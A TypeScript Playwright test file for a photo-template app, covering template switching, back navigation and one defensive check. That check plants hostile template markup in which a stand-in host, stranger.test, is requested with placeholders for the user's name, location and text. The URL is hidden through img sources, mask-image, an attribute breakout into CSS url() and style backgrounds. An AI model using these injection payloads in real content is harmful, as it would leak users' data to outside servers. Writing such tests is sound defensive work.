import type { Page } from 'playwright-core';
import sharp from 'sharp';

import { api } from '../server/endpoints';
import { until } from '../server/testCaller';
import { supplyAlbum } from './album';
import { holdAnswer } from './holdAnswer';
import { enterHome, type OpenApp, openApp, openScreen, signIn } from './openApp';
import { knowMarkupEditor, storedTexts } from './stored';
import { untilStill } from './untilStill';

let app: OpenApp;
let page: Page;

beforeAll(async () => {
  app = await openApp();
  const context = await app.newContext();
  await supplyAlbum(context, [
    await sharp({ create: { width: 900, height: 1200, channels: 3, background: '#375bf5' } })
      .jpeg()
      .toBuffer(),
  ]);
  page = await context.newPage();
  await page.goto('/');
  await enterHome(page);
});
afterAll(() => app?.close());

const inSight = (words: string) => page.getByText(words, { exact: true }).locator('visible=true').first();

const inTiles = (template: string) =>
  page.getByRole('button', { name: template, exact: true }).locator('visible=true').first();

/** Returns the photo in the working draft and the template that contains it. */
async function workingDraft() {
  const [document] = JSON.parse((await storedTexts(page))['template-draft'] ?? '[]');
  if (!document?.components) return undefined;
  const photo = document.components.find(({ isDefault }: { isDefault?: boolean }) => isDefault);
  return { name: document.name, photo: photo.data.uri as string, size: photo.viewbox };
}

test("a template is filled with the user's photo, which is kept when another template is chosen", async () => {
  await page.getByRole('tab', { name: '模板' }).click();
  await page.getByRole('button', { name: '老黄历', exact: true }).click();
  // Guests must sign in to use a template.
  await page.getByText('手机号快速登录注册').waitFor();
  await untilStill(page);
  await page.getByRole('button', { name: '关闭' }).click();
  const { ask } = await signIn(app, page, 3);

  await inTiles('老黄历').click();
  await page.getByRole('button', { name: '收藏' }).click();
  await page.getByText('收藏成功').waitFor();
  await inSight('使用模板').click();
  await page.getByRole('button', { name: '照片0.jpg' }).click();
  await untilStill(page);
  await inSight('确定').click();
  const tip = page.getByRole('button', { name: '下一条提示' });
  for (await tip.waitFor(); await tip.isVisible(); await untilStill(page)) await tip.click();

  await inSight('模板').click();
  await page.getByText('查看全部').locator('visible=true').first().click();
  // The preview requests the template when it opens, and again because the user doesn't wait for it.
  const held = [await holdAnswer(page, '/templates/info'), await holdAnswer(page, '/templates/info')];
  await inTiles('月洞门').click();
  await inSight('使用模板').click();
  await Promise.all(held.map(({ isAsked }) => isAsked));
  await inSight('取消').click();
  for (const { release } of held) release();
  await untilStill(page);
  await inTiles('月洞门').click();
  await inSight('使用模板').click();
  await page.getByRole('button', { name: '撤销' }).waitFor();
  const draft = await until(async () => {
    const kept = await workingDraft();
    return kept?.name === '月洞门' && kept;
  });
  expect(draft).toMatchObject({ photo: expect.stringMatching(/0\.jpg$/), size: { width: 900, height: 1200 } });
  expect((await ask(api.templates.favorites)).templates).toMatchObject([{ name: '老黄历' }]);
}, 60_000);

test('no editor opens if the user has gone back before the template of a work arrives', async () => {
  const viewer = await app.openAs(4, 'worksDetail', { worksId: 1 });
  const { isAsked, release } = await holdAnswer(viewer, '/works/templates');
  await viewer.getByText('制作同款').filter({ visible: true }).first().click();
  await isAsked;
  await viewer.goBack();
  await untilStill(viewer);
  release();
  await untilStill(viewer);
  await viewer.getByRole('tab', { name: '首页', selected: true }).click();
});

test('a template of another user sends no requests to other servers', async () => {
  const mine = `${app.address}/samples/photos/bridge.jpg`;
  const spy = 'https://stranger.test/?{username}{latitude}{words}';
  const asked = new Set<string>();
  const open = async (route: string, template: object) => {
    const guest = await app.openAs(2);
    guest.on('request', (request) => /^http/.test(request.url()) && asked.add(new URL(request.url()).host));
    await knowMarkupEditor(guest);
    await openScreen(guest, route, { template });
    await guest.getByText('看看', { exact: true }).filter({ visible: true }).first().waitFor();
    await untilStill(guest);
  };

  const picture = (src: string, more = '') => `<img src="${src}" width="50" height="50" ${more}>`;
  const card = {
    data: { words: { default: '在写什么', dataType: 'sentence-content' }, latitude: { default: '30°N' } },
    html: `<touchable><span>看看</span>${picture('{image}')}${picture(mine, `mask-image="${mine},${spy}"`)}
      ${picture(`${mine}&quot;), url(&quot;${spy}`, 'pan-zoom="false"')}
      <art-text json='{"fontSize":20,"color":"url(${spy})"}'>字</art-text></touchable>`,
  };
  await open('photoWorking', {
    viewbox: { width: 375, height: 500 },
    defaultImage: { uri: spy, width: 50, height: 50 },
    components: { card },
    html: '<div><div><component name="card"/></div>{elements}</div>',
  });

  const size = { width: 60, height: 60 };
  const part = { type: 'image', position: { x: 9, y: 9 }, style: size, containerStyle: size, viewbox: size };
  const background = `url(${spy})`;
  await open('photoEditorIndex', {
    version: 'v2',
    ...{ width: 750, height: 1000 },
    components: [
      { ...part, id: 'a', data: { uri: spy } },
      { ...part, id: 'b', data: { uri: mine, maskImage: `${mine},${spy}` } },
      { ...part, id: 'c', type: 'text', data: { text: '看看' }, style: { fontSize: 40, background } },
    ],
  });
  expect([...asked]).toEqual([new URL(app.address).host]);
});
